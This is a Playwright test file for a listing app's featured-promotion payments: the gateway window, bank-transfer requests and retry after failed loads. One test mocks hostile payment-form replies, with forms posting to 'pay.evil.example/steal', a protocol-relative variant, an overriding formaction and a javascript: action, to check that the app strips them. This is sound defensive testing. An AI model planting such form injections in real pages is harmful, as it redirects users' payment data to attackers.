/*
 * Covers paying for a listing's promotion by gateway or bank transfer, and the pages around it
 * when their loads fail. The gateway form opens in a second browser window, so those tests wait
 * for a new page on the shared context. What was really sent is read from the listing server's own
 * data, not only from messages on screen. Failures come in two ways: routes replace the payment
 * form's reply, while server.fault makes the server itself fail one matching request.
 */
import type { Route } from '@playwright/test'
import { expect, openPageByName, runOperation, shownPage, startSignedIn, test } from './fixtures'

test('the owner opens Make Featured, the payment window shows the form without its script, and a bank transfer is sent', async ({
  app,
  server,
  listingServer,
  context,
}) => {
  await startSignedIn(app, server, 'owner')

  await runOperation(app, 'featuredlisting', '1001')
  await openPageByName(app, 'featuredlisting')
  const featured = shownPage(app, 'featuredlisting')
  await expect(featured.getByText('Upgrade as Featured Listing')).toBeVisible()
  await expect(
    featured.getByText('You can extend your list featured status to 3 Months'),
  ).toBeVisible()
  await expect(featured.getByText('Paid by Admin')).toBeVisible()

  // The payment window: the listing in its address, no credential; the form without its script.
  const opened = context.waitForEvent('page')
  // The wait for the new window is already running, as the click may open it before the next line
  // is reached.
  await featured.getByRole('button', { name: 'Pay with Payment Gateway' }).click()
  const payment = await opened
  await payment.waitForLoadState()
  // The listing id travels in the fragment, which a browser does not send to the server with the
  // page request.
  expect(payment.url()).toMatch(/payment_featured\.html#1001$/)
  expect(payment.url()).not.toContain('owner')
  // Meanwhile the app's own window has moved to the start page, which is why the bank transfer
  // below has to open the promotion page again.
  await expect(shownPage(app, 'index')).toBeVisible()
  await expect(payment.getByText('Security Alert')).toBeVisible()
  await payment.getByRole('button', { name: 'Continue' }).click()
  const form = payment.locator('#featuredpaymentdiv form')
  await expect(form.locator('input[type="submit"]')).toHaveValue('Pay Now')
  await expect(form).toHaveAttribute('action', `${server.url}/gateway/checkout`)
  expect(await payment.locator('#featuredpaymentdiv script').count()).toBe(0)
  expect(await form.locator('input[type="submit"]').getAttribute('onclick')).toBeNull()
  // Counting script elements would miss a script that ran and was then removed. Looking for the
  // global catches one that had already set it.
  expect(await payment.evaluate(() => 'paidByScript' in window)).toBe(false)
  expect(payment.url()).toMatch(/payment_featured\.html#1001$/)
  await payment.close()

  // Bank transfer from the page opened again.
  await openPageByName(app, 'featuredlisting')
  // The locator made for the first visit still works, since it is looked up afresh at each use.
  await featured.getByRole('button', { name: 'Pay with Bank Transfer' }).click()
  const popup = app.locator('[data-popup="popup-bankinfo"]')
  await expect(popup.getByText('State Bank of India')).toBeVisible()
  const values = [
    'Vikram Mehta',
    'SBI',
    '1 MG Road',
    '3000123',
    'SBIN0001',
    'Savings',
    'Pune',
    'India',
    '411001',
  ]
  const ids = [
    'bpayeename',
    'bname',
    'baddress',
    'baccno',
    'broutno',
    'baccounttype',
    'bcity',
    'bcountry',
    'bzip',
  ]
  // Values and ids pair up by position, so 'Vikram Mehta' goes to bpayeename and '411001' to bzip.
  // An entry added to one list needs its partner at the same place in the other.
  for (const [index, id] of ids.entries()) await popup.locator(`#${id}`).fill(values[index] ?? '')
  await popup.getByRole('button', { name: 'Save Details' }).click()
  await expect(app.getByText('Your bank transfer request has been sent.')).toBeVisible()
  // The array must hold exactly one request, so a form sent twice would fail here. Fields of that
  // request other than these two are not compared.
  expect(listingServer.db().promotion.bankRequests).toMatchObject([
    { blistid: '1001', bzip: '411001' },
  ])
  // The fields are emptied once the request has gone through.
  await expect(popup.locator('#bpayeename')).toHaveValue('')
})

test('the payment window keeps only the listing server’s own form, and says when no form could be loaded', async ({
  app,
  server,
  context,
}) => {
  await startSignedIn(app, server, 'owner')

  // Opened as the app opens it; it reads the signed-in user from the credential store.
  let answer: (route: Route) => Promise<void> = (route) => route.continue()
  // The handler reads answer when a request arrives, so this one route serves every payment window
  // in the test. Replacing the variable is enough to change the reply.
  await context.route('**/*user/featuredpaymentform/**', (route) => answer(route))
  async function paymentWindow(reply: (route: Route) => Promise<void>) {
    answer = reply
    const opened = context.waitForEvent('page')
    // void drops the window object that open returns, which could not be passed back out of the
    // page as a plain value. The reply has to be set before this call, because the new window
    // loads its form by itself.
    await app.evaluate(
      (address) => void window.open(address, '_blank'),
      `${server.url}/payment_featured.html#1001`,
    )
    const payment = await opened
    await payment.getByRole('button', { name: 'Continue' }).click()
    await expect(payment.locator('main h2', { hasText: 'Choose Payment' })).toBeVisible()
    return payment
  }

  const own = `${server.url}/gateway/checkout`
  // Of the four forms only the last posts to the listing server. The one starting with // looks
  // like a local path but names another host. The last form's button carries a formaction, which
  // would override the form's own action when pressed.
  const hostile = await paymentWindow((route) =>
    route.fulfill({
      contentType: 'text/html',
      body: [
        'success@<@@>@',
        '<form action="https://pay.evil.example/steal" method="post"><input name="from" value="foreign"></form>',
        '<form action="javascript:alert(1)"><input name="from" value="script"></form>',
        '<form action="//pay.evil.example/steal"><input name="from" value="protocol-relative"></form>',
        `<form action="${own}" method="post"><input type="submit" name="from" value="Pay Now" formaction="https://pay.evil.example/steal"></form>`,
      ].join(''),
    }),
  )
  const forms = hostile.locator('#featuredpaymentdiv form')
  await expect(forms).toHaveCount(1)
  await expect(forms).toHaveAttribute('action', own)
  await expect(forms.locator('input[type="submit"]')).toHaveValue('Pay Now')
  // Keeping the right form is not enough: the overriding attribute must be gone from its button,
  // or the form would still post elsewhere.
  expect(await hostile.locator('#featuredpaymentdiv [formaction]').count()).toBe(0)
  await hostile.close()

  // The replies range from a plain error status to one that has the success marker but holds only
  // a form for another host. All must end in the same notice, so a form that was dropped is not
  // shown as an empty space.
  const failures: [string, (route: Route) => Promise<void>][] = [
    ['HTTP 500', (route) => route.fulfill({ status: 500, body: '' })],
    ['a broken body', (route) => route.fulfill({ body: 'succ' })],
    ['{}', (route) => route.fulfill({ contentType: 'application/json', body: '{}' })],
    ['no response', (route) => route.abort('connectionreset')],
    [
      'only foreign forms',
      (route) =>
        route.fulfill({ body: 'success@<@@>@<form action="https://pay.evil.example/"></form>' }),
    ],
  ]
  for (const [name, reply] of failures) {
    const payment = await paymentWindow(reply)
    const notice = payment.locator('#featuredpaymentdiv [data-notice="payment-failed"]')
    // The reply's name is passed as the message, so a failed check tells which of the five it was.
    await expect(notice, name).toHaveText(/The payment form could not be loaded\./)
    // Listens before the click, since the window may already be gone when the click returns.
    const closed = payment.waitForEvent('close')
    // The tap closes the window, so the click may never hear back from it.
    void notice
      .getByRole('button', { name: 'Close' })
      .click()
      .catch(() => undefined)
    await closed
  }
})

// The pages that no control opens, each opened by name with its loader failing once: the page
// says so where it would show, and its retry loads it.
const UNREACHED_PAGES = [
  {
    page: 'featuredlisting',
    load: ['featuredlisting', '1001'],
    match: 'user/featuredlisting/',
    notice: 'promotion-failed',
    loaded: 'Upgrade as Featured Listing',
  },
  {
    page: 'extendlisting',
    load: ['extendlisting', '1001'],
    match: 'user/extendlisting/',
    notice: 'promotion-failed',
    loaded: 'Extend Listing',
  },
  {
    page: 'removelisting',
    load: ['removelisting', '1001'],
    match: 'user/removelisting/',
    notice: 'removal-failed',
    loaded: 'Skyline Towers',
  },
  {
    page: 'transactions',
    load: ['transactions', '1'],
    match: 'user/transactions/',
    notice: 'transactions-failed',
    loaded: 'No Results Found',
  },
] as const

for (const { page, load, match, notice, loaded } of UNREACHED_PAGES) {
  test(`${page} whose load fails says so and loads on a retry`, async ({ app, server }) => {
    await startSignedIn(app, server, 'owner')
    // The fault is spent after one request, so the first load fails and the retry succeeds. It has
    // to be set before the operation that loads the page.
    await server.fault({ match, mode: 'status', status: 500, times: 1 })
    await openPageByName(app, page)
    await runOperation(app, load[0], load[1])
    const shown = shownPage(app, page)
    const failed = shown.locator(`[data-notice="${notice}"]`)
    await expect(failed).toContainText('could not be loaded.')
    await failed.getByRole('button', { name: 'TRY AGAIN' }).click()
    await expect(failed).toHaveCount(0)
    // Matches the whole text, so a longer sentence that merely contains these words does not count
    // as loaded.
    await expect(shown.getByText(loaded, { exact: true }).first()).toBeVisible()
  })
}

test('the Bank Request popup whose load fails says so, sends nothing and loads on a retry', async ({
  app,
  server,
  listingServer,
}) => {
  await startSignedIn(app, server, 'owner')
  await runOperation(app, 'featuredlisting', '1001')
  await openPageByName(app, 'featuredlisting')
  // Set after the promotion page has been asked for and before the popup is opened. It matches the
  // popup's own request, so the page behind it loads normally.
  await server.fault({ match: 'user/bankrequests/', mode: 'status', status: 500, times: 1 })
  await shownPage(app, 'featuredlisting')
    .getByRole('button', { name: 'Pay with Bank Transfer' })
    .click()
  const popup = app.locator('[data-popup="popup-bankinfo"]')
  const failed = popup.locator('[data-notice="bank-failed"]')
  await expect(failed).toHaveText(/The bank details could not be loaded\./)
  // Without the bank details there is no button to send with. The check on the server's data at
  // the end confirms that no request was stored, even after the retry.
  await expect(popup.getByRole('button', { name: 'Save Details' })).toHaveCount(0)
  await failed.getByRole('button', { name: 'TRY AGAIN' }).click()
  await expect(popup.getByText('State Bank of India')).toBeVisible()
  await expect(failed).toHaveCount(0)
  expect(listingServer.db().promotion.bankRequests).toEqual([])
})
